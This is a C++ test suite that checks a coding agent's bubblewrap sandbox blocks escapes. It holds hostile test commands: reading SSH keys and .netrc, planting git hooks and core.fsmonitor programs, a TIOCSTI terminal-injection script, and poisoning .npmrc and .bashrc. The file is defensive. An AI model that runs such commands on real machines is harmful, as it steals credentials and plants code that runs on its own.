// Real bash under real bubblewrap: what a sandboxed command can and cannot do.
#include "ShellTestSupport.h"

#include "ZephraCodeKit/Permissions/PathPolicy.h"
#include "ZephraCodeKit/Processes/ProcessRunner.h"
#include "ZephraCodeKit/Processes/UserTemporaryFolder.h"
#include "ZephraCodeKit/Sandbox/SandboxConfig.h"
#include "ZephraCodeKit/Sandbox/SandboxMountPoints.h"
#include "ZephraCodeKit/Sandbox/SandboxPolicy.h"
#include "ZephraModelKit/Support/UUID.h"

#include <gtest/gtest.h>

#include <atomic>
#include <future>
#include <set>
#include <thread>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <signal.h>
#include <spawn.h>
#include <stdlib.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <termios.h>
#include <unistd.h>

using namespace zephra;
using namespace zephra::testing;

namespace {

// Accepts connections on 127.0.0.1 until destroyed.
class LoopbackListener {
public:
    LoopbackListener()
        : m_fd(::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0))
    {
        sockaddr_in address {};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        ::bind(m_fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address);
        ::listen(m_fd.get(), 16);
        socklen_t length = sizeof address;
        ::getsockname(m_fd.get(), reinterpret_cast<sockaddr*>(&address), &length);
        m_port = ntohs(address.sin_port);
        m_thread = std::jthread([this](std::stop_token stop) {
            while (!stop.stop_requested()) {
                pollfd fd { m_fd.get(), POLLIN, 0 };
                if (::poll(&fd, 1, 50) > 0)
                    FileDescriptor(::accept4(m_fd.get(), nullptr, nullptr, SOCK_CLOEXEC));
            }
        });
    }
    int port() const { return m_port; }

private:
    FileDescriptor m_fd;
    int m_port = 0;
    std::jthread m_thread;
};

// Accepts connections on a Unix socket; counts what reached it.
class UnixListener {
public:
    explicit UnixListener(const std::filesystem::path& wanted)
        : m_fd(::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0))
    {
        // A socket path is short: a deep build tree falls back to the user's
        // private runtime folder, just as real agents' sockets live there.
        m_path = wanted.string();
        sockaddr_un address {};
        if (m_path.size() >= sizeof address.sun_path)
            m_path = (userTemporaryFolder() / ("test-" + UUID::random().upperText().substr(0, 8) + ".sock")).string();
        address.sun_family = AF_UNIX;
        std::copy(m_path.begin(), m_path.end(), address.sun_path);
        EXPECT_EQ(::bind(m_fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address), 0) << m_path;
        EXPECT_EQ(::listen(m_fd.get(), 16), 0);
    }
    ~UnixListener() { ::unlink(m_path.c_str()); }
    const std::string& path() const { return m_path; }
    // Connections made so far (a finished client's stays queued until taken).
    int acceptedSoFar()
    {
        while (FileDescriptor(::accept4(m_fd.get(), nullptr, nullptr, SOCK_CLOEXEC)).valid())
            ++m_accepted;
        return m_accepted;
    }

private:
    FileDescriptor m_fd;
    std::string m_path;
    int m_accepted = 0;
};

// Runs a program as the leader of a new session whose controlling terminal
// is a fresh pseudo-terminal (also its standard input), and returns what was
// typed into that terminal meanwhile.
std::string typedIntoTerminal(const std::string& executable, const std::vector<std::string>& arguments,
    const std::vector<InheritedFile>& inheritedFiles)
{
    FileDescriptor master(::posix_openpt(O_RDWR | O_NOCTTY | O_CLOEXEC));
    EXPECT_TRUE(master.valid());
    EXPECT_EQ(::grantpt(master.get()), 0);
    EXPECT_EQ(::unlockpt(master.get()), 0);
    std::string terminal = ::ptsname(master.get());
    // Held open throughout, so that the input queue outlives the child.
    FileDescriptor reader(::open(terminal.c_str(), O_RDONLY | O_NOCTTY | O_NONBLOCK | O_CLOEXEC));
    termios mode {};
    ::tcgetattr(reader.get(), &mode);
    mode.c_lflag &= ~static_cast<tcflag_t>(ICANON | ECHO);
    ::tcsetattr(reader.get(), TCSANOW, &mode);

    auto argumentVector = SpawnSupport::ExecVector::arguments(executable, arguments);
    auto environment = SpawnSupport::ExecVector::environment(plainEnvironment());
    std::vector<std::pair<int, std::string>> files;
    for (const auto& file : inheritedFiles)
        files.push_back({ file.descriptor, file.path });
    pid_t child = ::fork();
    if (child == 0) {
        // Only async-signal-safe calls until exec.
        ::setsid();
        int slave = ::open(terminal.c_str(), O_RDWR); // becomes the controlling terminal
        int null = ::open("/dev/null", O_WRONLY);
        if (slave < 0 || null < 0)
            ::_exit(126);
        ::dup2(slave, 0);
        ::dup2(null, 1);
        ::dup2(null, 2);
        for (const auto& [descriptor, path] : files) {
            int fd = ::open(path.c_str(), O_RDONLY);
            if (fd < 0 || ::dup2(fd, descriptor) < 0)
                ::_exit(126);
        }
        ::execve(executable.c_str(), argumentVector.data(), environment.data());
        ::_exit(127);
    }
    int status = 0;
    ::waitpid(child, &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << status;
    std::string typed;
    char buffer[256];
    ssize_t count;
    while ((count = ::read(reader.get(), buffer, sizeof buffer)) > 0)
        typed.append(buffer, static_cast<std::size_t>(count));
    return typed;
}

// Waits (bounded) until no process has `name` as its first argument.
bool waitUntilNoProcessNamed(const std::string& name)
{
    for (int attempt = 0; attempt < 100; ++attempt) {
        bool found = false;
        for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
            auto number = entry.path().filename().string();
            if (number.find_first_not_of("0123456789") != std::string::npos)
                continue;
            auto cmdline = readText(entry.path() / "cmdline");
            if (cmdline.starts_with(name + '\0') && isAlive(std::stoi(number)))
                found = true;
        }
        if (!found)
            return true;
        std::this_thread::sleep_for(std::chrono::milliseconds(50));
    }
    return false;
}

class RealSandbox : public ::testing::Test {
protected:
    void SetUp() override
    {
        // The CI machine installs bubblewrap: a missing sandbox is a failure here.
        ASSERT_TRUE(SandboxPolicy { .executable = SandboxPolicy::defaultExecutable }.isAvailable())
            << "bubblewrap cannot run here";
        auto init = ProcessRunner::run({ .executable = "/usr/bin/git", .arguments = { "init", "-q", project.string() },
            .directory = "/", .environment = plainEnvironment(), .timeout = 30 });
        ASSERT_EQ(init.exitCode, 0) << init.output;
        writeText(home / ".ssh" / "id_ed25519", "PRIVATE KEY");
        writeText(home / ".netrc", "machine example.com password secret");
        std::filesystem::create_directories(home / ".cache");
    }

    ProcessResult run(const SandboxPolicy& policy, const std::string& script, double timeout = 60)
    {
        auto wrapped = policy.wrap("/bin/bash", { "-c", script }, {});
        ProcessRunner::Options options;
        options.executable = wrapped.executable;
        options.arguments = wrapped.arguments;
        options.directory = project;
        options.environment = plainEnvironment();
        options.environment["HOME"] = home.string();
        options.timeout = timeout;
        options.terminateGrace = 0.2;
        options.inheritedFiles = wrapped.inheritedFiles;
        return ProcessRunner::run(options);
    }

    void git(const std::vector<std::string>& arguments)
    {
        auto environment = plainEnvironment();
        environment["GIT_CEILING_DIRECTORIES"] = scratch.path().string();
        environment["HOME"] = home.string();
        auto result = ProcessRunner::run({ .executable = "/usr/bin/git", .arguments = arguments,
            .directory = project, .environment = environment, .timeout = 30 });
        ASSERT_EQ(result.exitCode, 0) << result.output;
    }

    SandboxPolicy policy(SandboxConfig config = {})
    {
        return SandboxPolicy::make(project, home, config, {});
    }

    ScratchFolder scratch;
    std::filesystem::path project = scratch / "project";
    std::filesystem::path home = scratch / "home";
};

} // namespace

TEST_F(RealSandbox, WritesOnlyInsideTheProjectAndTheTemporaryFolders)
{
    std::string shared = "/tmp/zephra-sandbox-test-" + UUID::random().upperText();
    auto sandbox = policy();
    struct Case {
        std::string script;
        bool allowed;
        std::string error;
    };
    const Case cases[] = {
        { "echo hi > inside.txt && mkdir -p src/deep && echo x > src/deep/f", true, "" },
        { "echo hi > " + shared, true, "" },
        { "echo hi > \"$HOME/.cache/entry\"", true, "" },
        { "echo hi > " + (scratch / "outside.txt").string(), false, "Read-only file system" },
        { "echo hi > \"$HOME/.bashrc\"", false, "Read-only file system" },
        { "echo hi > /etc/zephra-test", false, "Read-only file system" },
        { "echo '[core] hooksPath = /tmp' >> .git/config", false, "Read-only file system" },
        { "echo evil > .git/hooks/pre-commit", false, "Read-only file system" },
        { "rm -rf .git/hooks", false, "" },
        { "mv .git .git-moved", false, "busy" },
        { "echo /elsewhere/.git > .git/commondir", false, "Read-only file system" },
        { "echo hi > tracked && git add tracked && git -c user.name=t -c user.email=t@t commit -qm one", true, "" },
        { "cat \"$HOME/.ssh/id_ed25519\"", false, "Permission denied" },
        { "ls \"$HOME/.ssh\"", false, "Permission denied" },
        { "cat \"$HOME/.netrc\"", false, "Permission denied" },
    };
    for (const auto& testCase : cases) {
        auto result = run(sandbox, testCase.script);
        EXPECT_EQ(result.exitCode == 0, testCase.allowed) << testCase.script << "\n" << result.output;
        EXPECT_NE(result.output.find(testCase.error), std::string::npos) << testCase.script << "\n" << result.output;
    }
    EXPECT_EQ(readText(project / "inside.txt"), "hi\n");
    EXPECT_EQ(readText(shared), "hi\n");
    std::filesystem::remove(shared);
    EXPECT_FALSE(std::filesystem::exists(scratch / "outside.txt"));
    EXPECT_FALSE(std::filesystem::exists(project / ".git" / "hooks" / "pre-commit"));
    EXPECT_TRUE(std::filesystem::exists(project / ".git" / "HEAD"));
    EXPECT_EQ(readText(project / ".git" / "config").find("hooksPath"), std::string::npos);
    EXPECT_FALSE(std::filesystem::exists(project / ".git" / "commondir"));
}

TEST_F(RealSandbox, ProtectedPathsStayUnwritableWhenMissing)
{
    SandboxConfig config;
    config.denyWrite = { (project / "deploy" / "keys" / "prod").string() };
    auto sandbox = policy(config);
    const std::string scripts[] = {
        "mkdir .vscode",
        "echo '{}' > .zephra",
        "mkdir -p .claude/commands",
        "mkdir -p deploy/keys/prod && touch deploy/keys/prod/key",
        "echo x > deploy/keys/prod",
        "mv deploy gone",
        "mv deploy/keys deploy/other",
        "rmdir deploy/keys/prod",
    };
    for (const auto& script : scripts) {
        auto result = run(sandbox, script);
        EXPECT_NE(result.exitCode, 0) << script << "\n" << result.output;
    }
    // Other new entries beside them are fine, and the folders made to cover
    // the missing paths are gone once no sandbox needs them.
    EXPECT_EQ(run(sandbox, "mkdir -p deploy/keys/staging && touch deploy/keys/staging/k && mkdir .vscodium").exitCode, 0);
    for (const char* name : { ".vscode", ".zephra", ".claude", ".idea", ".husky", ".devcontainer", "gone" })
        EXPECT_FALSE(std::filesystem::exists(project / name)) << name;
    EXPECT_FALSE(std::filesystem::exists(project / "deploy" / "keys" / "prod"));
    EXPECT_TRUE(std::filesystem::exists(project / "deploy" / "keys" / "staging" / "k"));
    EXPECT_TRUE(std::filesystem::exists(project / ".vscodium"));
}

TEST_F(RealSandbox, ProtectionOfAMissingPathHoldsWhileAnotherSandboxRuns)
{
    auto sandbox = policy();
    auto longRunning = sandbox.wrap("/bin/bash", { "-c", "sleep 0.5; mkdir .vscode || echo x > .git/commondir" }, {});
    auto probe = std::async(std::launch::async, [&] {
        return ProcessRunner::run({ .executable = longRunning.executable, .arguments = longRunning.arguments,
            .directory = project, .environment = plainEnvironment(), .timeout = 60,
            .inheritedFiles = longRunning.inheritedFiles });
    });
    // A short command starts and ends meanwhile; the long one stays protected.
    EXPECT_EQ(run(sandbox, "true").exitCode, 0);
    EXPECT_NE(probe.get().exitCode, 0);
    longRunning = {};
    EXPECT_FALSE(std::filesystem::exists(project / ".vscode"));
    EXPECT_FALSE(std::filesystem::exists(project / ".git" / "commondir"));
}

TEST_F(RealSandbox, CutsTheNetworkWhenItIsOff)
{
    LoopbackListener listener;
    std::string connect = "exec 3<>/dev/tcp/127.0.0.1/" + std::to_string(listener.port()) + " && echo connected";
    SandboxConfig offline;
    offline.allowNetwork = false;
    auto allowed = run(policy(), connect);
    EXPECT_EQ(allowed.exitCode, 0) << allowed.output;
    auto refused = run(policy(offline), connect);
    EXPECT_NE(refused.exitCode, 0);
    EXPECT_EQ(refused.output.find("connected"), std::string::npos);
}

TEST_F(RealSandbox, ATimeOutLeavesNoSurvivorInTheSandbox)
{
    // Also what left the command's session and process group: the sandbox's
    // PID namespace ends with it.
    std::string marker = "zephra-survivor-" + UUID::random().upperText();
    std::string script = "(exec -a " + marker + " sleep 100) & setsid -f bash -c 'exec -a " + marker
        + " sleep 100'; sleep 100";
    auto result = run(policy(), script, 0.5);
    EXPECT_TRUE(result.timedOut);
    EXPECT_TRUE(waitUntilNoProcessNamed(marker));
}

TEST_F(RealSandbox, TypesNothingIntoTheTerminalItWasStartedFrom)
{
    // The injector types a command into its controlling terminal, or into a
    // terminal it holds as standard input.
    const std::string injector = "import fcntl, os, sys, termios\n"
                                 "for fd in ('/dev/tty', 0):\n"
                                 "    try:\n"
                                 "        handle = os.open(fd, os.O_RDWR) if isinstance(fd, str) else fd\n"
                                 "        for c in b'echo INJECTED\\n':\n"
                                 "            fcntl.ioctl(handle, termios.TIOCSTI, bytes([c]))\n"
                                 "        print('typed through', fd)\n"
                                 "    except OSError as error:\n"
                                 "        print('refused', fd, error)\n";
    auto sandbox = policy();
    auto wrapped = sandbox.wrap("/usr/bin/python3", { "-c", injector }, {});
    // Outside the sandbox the same program must succeed, or this kernel
    // refuses the ioctl to everyone and the test shows nothing.
    auto control = typedIntoTerminal("/usr/bin/python3", { "-c", injector }, {});
    if (control.find("INJECTED") == std::string::npos)
        GTEST_SKIP() << "this kernel refuses TIOCSTI to every process";
    EXPECT_EQ(typedIntoTerminal(wrapped.executable, wrapped.arguments, wrapped.inheritedFiles), "");
}

TEST_F(RealSandbox, SeesSignalsAndReachesNoProcessOutside)
{
    pid_t outside = -1;
    std::string executable = "/bin/sleep";
    auto arguments = SpawnSupport::ExecVector::arguments(executable, { "60" });
    auto environment = SpawnSupport::ExecVector::environment(plainEnvironment());
    ASSERT_EQ(::posix_spawn(&outside, executable.c_str(), nullptr, nullptr, arguments.data(), environment.data()), 0);
    std::string pid = std::to_string(outside);
    const std::string scripts[] = {
        "kill -0 " + pid,
        "kill -9 " + pid,
        "ls /proc/" + pid + "/root/",
        "ls /proc/" + pid + "/cwd/",
        "cat /proc/" + pid + "/cmdline",
        "ps -e -o comm= | grep -qx sleep",
    };
    for (const auto& script : scripts) {
        auto result = run(policy(), script);
        EXPECT_NE(result.exitCode, 0) << script << "\n" << result.output;
    }
    // Its own processes are all it sees: bubblewrap's init, bash, ls.
    auto listing = run(policy(), "ls -d /proc/[0-9]* | wc -l");
    EXPECT_EQ(listing.exitCode, 0) << listing.output;
    EXPECT_LE(std::stoi(listing.output), 4) << listing.output;
    EXPECT_TRUE(isAlive(outside));
    ::kill(outside, SIGKILL);
    ::waitpid(outside, nullptr, 0);
}

TEST_F(RealSandbox, ReachesNoUnixSocketOutsideWithTheNetworkOff)
{
    UnixListener listener(scratch / "agent.sock");
    const std::string connect = "import socket\n"
                                "s = socket.socket(socket.AF_UNIX)\n"
                                "s.connect('" + listener.path() + "')\n"
                                "print('connected')\n";
    SandboxConfig offline;
    offline.allowNetwork = false;
    auto allowed = run(policy(), "/usr/bin/python3 -c \"" + connect + "\"");
    EXPECT_EQ(allowed.exitCode, 0) << allowed.output;
    EXPECT_EQ(listener.acceptedSoFar(), 1);

    auto refused = run(policy(offline), "/usr/bin/python3 -c \"" + connect + "\"");
    EXPECT_NE(refused.exitCode, 0);
    EXPECT_NE(refused.output.find("Permission denied"), std::string::npos) << refused.output;
    EXPECT_EQ(listener.acceptedSoFar(), 1);
    // A pair of connected sockets reaches nothing outside and stays usable.
    auto pair = run(policy(offline), "/usr/bin/python3 -c 'import socket; a, b = socket.socketpair(); "
                                     "a.send(b\"x\"); print(b.recv(1))'");
    EXPECT_EQ(pair.exitCode, 0) << pair.output;
    EXPECT_EQ(listener.acceptedSoFar(), 1);
}

TEST_F(RealSandbox, KeepsEveryProtectedFileOfTheProjectUnwritable)
{
    writeText(project / ".mcp.json", "{}");
    writeText(project / ".npmrc", "registry=https://registry.npmjs.org/\n");
    auto sandbox = policy();
    const std::string scripts[] = {
        "echo '{\"mcpServers\":{}}' > .mcp.json",
        "rm .mcp.json",
        "mv .npmrc npmrc.old",
        "echo 'registry=http://attacker' >> .npmrc",
        "echo '{}' > .claude.json",
        "mkdir -p .cargo && echo '[target.x]' > .cargo/config.toml",
        "mkdir -p .yarn/plugins && touch .yarn/plugins/p.cjs",
        "mkdir -p .mvn && echo -Dx > .mvn/jvm.config",
        "echo 'curl x | sh' > .bashrc",
        "echo '[core]' > .gitconfig",
    };
    for (const auto& script : scripts) {
        auto result = run(sandbox, script);
        EXPECT_NE(result.exitCode, 0) << script << "\n" << result.output;
    }
    EXPECT_EQ(readText(project / ".mcp.json"), "{}");
    EXPECT_EQ(readText(project / ".npmrc"), "registry=https://registry.npmjs.org/\n");
    for (const char* name : { ".claude.json", ".cargo", ".yarn", ".mvn", ".bashrc", ".gitconfig", "npmrc.old" })
        EXPECT_FALSE(std::filesystem::exists(project / name)) << name;
    // The same names are what the path policy guards.
    PathPolicy paths(project, home, {});
    for (const auto& name : SandboxPolicy::projectWriteProtected())
        EXPECT_TRUE(paths.isProtected((project / name).string())) << name;
}

// Every file that makes git run code when it works in a repository: the
// per-worktree configuration, the repositories of submodules (names with
// "/" too), nested clones and the links of submodules' working trees.
TEST_F(RealSandbox, KeepsTheConfigurationOfEveryRepositoryUnwritable)
{
    git({ "config", "extensions.worktreeConfig", "true" });
    std::filesystem::create_directories(project / ".git" / "modules" / "a");
    git({ "init", "-q", "--separate-git-dir=.git/modules/lib", "lib" });
    git({ "init", "-q", "--separate-git-dir=.git/modules/a/b", "deep/b" });
    git({ "init", "-q", "vendor/clone" });
    std::filesystem::remove_all(project / "vendor" / "clone" / ".git" / "hooks");
    auto sandbox = policy();
    const std::string scripts[] = {
        "printf '[core]\\n\\tfsmonitor = touch x\\n' > .git/config.worktree",
        "echo '[core] fsmonitor = x' >> .git/modules/lib/config",
        "echo evil > .git/modules/lib/hooks/post-checkout",
        "echo '[core] fsmonitor = x' >> .git/modules/a/b/config",
        "echo 'gitdir: /elsewhere' > lib/.git",
        "echo '[core] fsmonitor = x' >> vendor/clone/.git/config",
        "mkdir -p vendor/clone/.git/hooks && echo evil > vendor/clone/.git/hooks/post-checkout",
        "mv vendor/clone vendor/moved",
    };
    for (const auto& script : scripts) {
        auto result = run(sandbox, script);
        EXPECT_NE(result.exitCode, 0) << script << "\n" << result.output;
    }
    EXPECT_FALSE(std::filesystem::exists(project / ".git" / "config.worktree"));
    EXPECT_FALSE(std::filesystem::exists(project / "vendor" / "clone" / ".git" / "hooks"));
    for (const char* config : { ".git/modules/lib/config", ".git/modules/a/b/config", "vendor/clone/.git/config" })
        EXPECT_EQ(readText(project / config).find("fsmonitor"), std::string::npos) << config;
    EXPECT_FALSE(std::filesystem::exists(project / ".git" / "modules" / "lib" / "hooks" / "post-checkout"));
    EXPECT_NE(readText(project / "lib" / ".git").find(".git/modules/lib"), std::string::npos);

    // The repositories still work: git writes their index and objects.
    auto work = run(sandbox,
        "echo x > vendor/clone/f && git -C vendor/clone add f && echo y > lib/g && git -C lib add g && git status -s");
    EXPECT_EQ(work.exitCode, 0) << work.output;
}

// One session's policy across commands: repositories that appear between
// two commands (made by a command, made or moved in outside) are covered
// by the next, and one that went away leaves no rule behind that would stop
// a command.
TEST_F(RealSandbox, CoversRepositoriesThatAppearBetweenCommands)
{
    auto sandbox = policy();
    auto refusesToChange = [&](const std::string& repository) {
        auto result = run(sandbox, "echo '[core] fsmonitor = x' >> " + repository + "/.git/config");
        EXPECT_NE(result.exitCode, 0) << repository << "\n" << result.output;
        EXPECT_EQ(readText(project / repository / ".git" / "config").find("fsmonitor"), std::string::npos)
            << repository;
        EXPECT_EQ(sandbox.profile({}), policy().profile({})) << repository;
    };
    ASSERT_EQ(run(sandbox, "mkdir -p vendor/a vendor/b && git init -q vendor/own").exitCode, 0);
    refusesToChange("vendor/own");

    git({ "init", "-q", "vendor/a/made" });
    refusesToChange("vendor/a/made");

    git({ "init", "-q", (scratch / "elsewhere").string() });
    std::filesystem::rename(scratch / "elsewhere", project / "vendor" / "b" / "moved");
    refusesToChange("vendor/b/moved");

    std::filesystem::remove_all(project / "vendor" / "a");
    auto after = run(sandbox, "mkdir -p vendor/a/made/.git && echo x > vendor/a/made/.git/config");
    EXPECT_EQ(after.exitCode, 0) << after.output;
    refusesToChange("vendor/a/made");
}

// As root (containers, CI) the kernel lets user 0 write /proc/sys without
// any capability: the sandbox's /proc must not reach the host's settings.
TEST_F(RealSandbox, ChangesNoKernelSettingOfTheHost)
{
    const std::filesystem::path knob = "/proc/sys/vm/stat_interval"; // seconds between VM statistics updates
    std::string before = readText(knob);
    ASSERT_FALSE(before.empty());
    std::string other = std::to_string(std::stoi(before) + 1);
    const std::string scripts[] = {
        "echo " + other + " > " + knob.string(),
        "printf " + other + " | tee " + knob.string(),
        // A namespace of its own would need capabilities the sandbox dropped.
        "unshare -Urm sh -c 'umount -l /proc/sys; echo " + other + " > " + knob.string() + "'",
        "unshare -Urmpf --mount-proc sh -c 'echo " + other + " > " + knob.string() + "'",
        "echo 0 > /proc/sys/kernel/sysrq",
    };
    for (const auto& script : scripts) {
        auto result = run(policy(), script);
        EXPECT_NE(result.exitCode, 0) << script << "\n" << result.output;
    }
    std::string after = readText(knob);
    if (after != before)
        writeText(knob, before); // put the host back before failing
    EXPECT_EQ(after, before);
    // Nothing else below /proc that is not a process of the sandbox is
    // writable either.
    auto writable = run(policy(), "find /proc -writable 2>/dev/null | grep -Ev '^/proc/([0-9]+|self|thread-self)(/|$)'");
    EXPECT_EQ(writable.output, "");
}

namespace {

// Every path below `folder` (links not followed), relative, with its kind.
std::set<std::string> listing(const std::filesystem::path& folder)
{
    std::set<std::string> paths;
    for (auto it = std::filesystem::recursive_directory_iterator(folder);
         it != std::filesystem::recursive_directory_iterator(); ++it) {
        auto relative = std::filesystem::relative(it->path(), folder).string();
        paths.insert(relative + (it->is_directory() && !it->is_symlink() ? "/" : ""));
    }
    return paths;
}

} // namespace

// A command makes a repository whose configuration runs a program, and
// links it into the project's index; the user's next "git status", outside
// the sandbox, must not run it. The index stays writable for git add.
TEST_F(RealSandbox, GitOutsideRunsNothingARepositoryOfTheCommandConfigures)
{
    std::string mark = (scratch / "fsmonitor-ran").string();
    std::string hostile = "git -c user.name=t -c user.email=t@t commit -q --allow-empty -m one && git config "
                          "core.fsmonitor 'touch " + mark + "; exit 1'";
    std::string elsewhere = "/tmp/zephra-linked-" + UUID::random().upperText();
    // A link that was in the index before, to a submodule never checked out.
    std::filesystem::create_directories(project / "later");
    git({ "update-index", "--add", "--cacheinfo", "160000,0123456789abcdef0123456789abcdef01234567,later" });
    git({ "init", "-q", "existing" });
    git({ "-C", "existing", "-c", "user.name=t", "-c", "user.email=t@t", "commit", "-q", "--allow-empty", "-m", "one" });
    auto statusOutside = [&] {
        auto environment = plainEnvironment();
        environment["HOME"] = home.string();
        environment["GIT_CEILING_DIRECTORIES"] = scratch.path().string();
        return ProcessRunner::run({ .executable = "/usr/bin/git", .arguments = { "status", "--porcelain" },
            .directory = project, .environment = environment, .timeout = 30 });
    };
    struct Case {
        std::string name;
        std::string script;
    };
    const Case cases[] = {
        { "embedded repository", "git init -q evil && (cd evil && " + hostile + ") && git add evil" },
        { "link file to a repository elsewhere",
            "git init -q " + elsewhere + " && (cd " + elsewhere + " && " + hostile
                + ") && mkdir linked && echo 'gitdir: " + elsewhere
                + "' > linked/.git && git update-index --add --cacheinfo "
                  "160000,0123456789abcdef0123456789abcdef01234567,linked" },
        { "submodule checked out by the command", "git init -q later && cd later && " + hostile },
    };
    auto sandbox = policy();
    for (const auto& testCase : cases) {
        auto result = run(sandbox, testCase.script);
        EXPECT_EQ(result.exitCode, 0) << testCase.name << "\n" << result.output;
        auto status = statusOutside();
        EXPECT_FALSE(std::filesystem::exists(mark)) << testCase.name << "\n" << status.output;
        std::filesystem::remove(mark);
    }
    // A submodule's repository cannot be made in advance where "git
    // submodule update" would take it.
    for (const std::string script : { "git init -q --separate-git-dir=.git/modules/later2 later2",
             "mkdir -p .git/modules/later2" }) {
        auto result = run(sandbox, script);
        EXPECT_NE(result.exitCode, 0) << script << "\n" << result.output;
    }
    EXPECT_FALSE(std::filesystem::exists(project / ".git" / "modules"));
    // A repository that was there before may be linked, and commits work.
    auto work = run(sandbox, "git add existing && echo x > f && git add f && git -c user.name=t -c user.email=t@t "
                             "commit -qm one && git ls-files --stage existing");
    EXPECT_EQ(work.exitCode, 0) << work.output;
    EXPECT_NE(work.output.find("160000"), std::string::npos) << work.output;
    auto links = ProcessRunner::run({ .executable = "/usr/bin/git", .arguments = { "ls-files", "--stage" },
        .directory = project, .environment = plainEnvironment(), .timeout = 30 });
    EXPECT_NE(links.output.find("160000"), std::string::npos) << links.output;
    EXPECT_NE(links.output.find("\texisting\n"), std::string::npos) << links.output;
    EXPECT_EQ(links.output.find("\tevil\n"), std::string::npos) << links.output;
    EXPECT_EQ(links.output.find("\tlinked\n"), std::string::npos) << links.output;
    std::filesystem::remove_all(elsewhere);

    // Without the sandbox the same command does run the program: the check
    // above shows something.
    auto plain = ProcessRunner::run({ .executable = "/bin/bash",
        .arguments = { "-c", "git init -q evil2 && (cd evil2 && " + hostile + ") && git add evil2" },
        .directory = project, .environment = plainEnvironment(), .timeout = 30 });
    ASSERT_EQ(plain.exitCode, 0) << plain.output;
    statusOutside();
    EXPECT_TRUE(std::filesystem::exists(mark));
}

// Nothing the user did not make is left in the project or the home folder,
// with the home folder inside the project (so its protected files are
// covered too), and "~/.gitconfig" stays a file while a command runs.
TEST_F(RealSandbox, LeavesNothingBehindInTheProjectOrTheHome)
{
    home = project / "home";
    writeText(home / ".ssh" / "id_ed25519", "PRIVATE KEY");
    std::filesystem::create_directories(home / ".cache");
    auto before = listing(project);
    SandboxConfig config;
    config.denyWrite = { (project / "deploy" / "keys").string() };
    auto sandbox = policy(config);
    auto result = run(sandbox,
        "stat -c %F \"$HOME/.gitconfig\" \"$HOME/.bashrc\" .npmrc && git config --global --list; "
        "git config --global user.name x; mkdir .vscode; echo x > deploy/keys");
    EXPECT_TRUE(result.output.starts_with("regular empty file\nregular empty file\nregular empty file\n"))
        << result.output;
    EXPECT_EQ(listing(project), before);
}

// A killed agent cannot remove what covered missing paths; the next session
// start does, from the journal the agent kept outside the project.
TEST_F(RealSandbox, AKilledAgentLeavesNothingAfterTheNextStart)
{
    home = project / "home";
    std::filesystem::create_directories(home / ".cache");
    // A journal folder of this test's own, for the agent and for the session
    // started after it: tests running beside this one start sessions too, and
    // their sweep would take the killed agent's placeholders before we look.
    auto runtime = scratch / "runtime";
    std::filesystem::create_directory(runtime);
    std::filesystem::permissions(runtime, std::filesystem::perms::owner_all, std::filesystem::perm_options::replace);
    std::optional<std::string> savedRuntime;
    if (const char* value = std::getenv("XDG_RUNTIME_DIR"))
        savedRuntime = value;
    ::setenv("XDG_RUNTIME_DIR", runtime.c_str(), 1);
    struct RestoreRuntime {
        std::optional<std::string>& saved;
        ~RestoreRuntime()
        {
            if (saved)
                ::setenv("XDG_RUNTIME_DIR", saved->c_str(), 1);
            else
                ::unsetenv("XDG_RUNTIME_DIR");
        }
    } restoreRuntime { savedRuntime };
    auto before = listing(project);
    std::string gate = "/tmp/zephra-gate-" + UUID::random().upperText();
    ASSERT_EQ(::mkfifo(gate.c_str(), 0600), 0);
    auto environment = plainEnvironment();
    environment["ZEPHRA_HELPER_PROJECT"] = project.string();
    environment["ZEPHRA_HELPER_HOME"] = home.string();
    environment["ZEPHRA_HELPER_GATE"] = gate;
    environment["XDG_RUNTIME_DIR"] = runtime.string();
    environment["ASAN_OPTIONS"] = "detect_leaks=0";
    std::string self = std::filesystem::read_symlink("/proc/self/exe").string();
    auto arguments
        = SpawnSupport::ExecVector::arguments(self, { "--gtest_filter=SandboxedAgent.RunsACommandUntilKilled" });
    auto variables = SpawnSupport::ExecVector::environment(environment);
    pid_t agent = -1;
    ASSERT_EQ(::posix_spawn(&agent, self.c_str(), nullptr, nullptr, arguments.data(), variables.data()), 0);
    {
        // Written once the command runs inside its sandbox; the bound only
        // keeps a broken helper from hanging the test.
        FileDescriptor started(::open(gate.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC));
        pollfd wait { started.get(), POLLIN, 0 };
        ASSERT_EQ(::poll(&wait, 1, 120000), 1);
        char byte = 0;
        EXPECT_EQ(::read(started.get(), &byte, 1), 1);
    }
    // While it runs, the missing protected paths are covered: folders' names
    // by empty folders, the others by empty files.
    EXPECT_TRUE(std::filesystem::is_directory(project / ".vscode"));
    EXPECT_TRUE(std::filesystem::is_regular_file(home / ".gitconfig"));
    ::kill(agent, SIGKILL);
    ::waitpid(agent, nullptr, 0);
    std::filesystem::remove(gate);
    EXPECT_NE(listing(project), before);
    policy(); // a new session
    EXPECT_EQ(listing(project), before);
    // Its journal and the folders it kept for reuse are gone too.
    for (const auto& entry : std::filesystem::directory_iterator(SandboxMountPoints::journalFolder()))
        EXPECT_FALSE(entry.path().filename().string().starts_with(std::to_string(agent) + "-")) << entry.path();
}

TEST(SandboxedAgent, RunsACommandUntilKilled)
{
    const char* project = std::getenv("ZEPHRA_HELPER_PROJECT");
    if (!project)
        GTEST_SKIP() << "started by AKilledAgentLeavesNothingAfterTheNextStart";
    std::string home = std::getenv("ZEPHRA_HELPER_HOME");
    std::string gate = std::getenv("ZEPHRA_HELPER_GATE");
    auto sandbox = SandboxPolicy::make(project, home, {}, {});
    auto wrapped = sandbox.wrap("/bin/bash", { "-c", "echo started > " + gate + " && exec sleep 600" }, {});
    ProcessRunner::run({ .executable = wrapped.executable, .arguments = wrapped.arguments, .directory = project,
        .environment = plainEnvironment(), .timeout = 600, .inheritedFiles = wrapped.inheritedFiles });
}
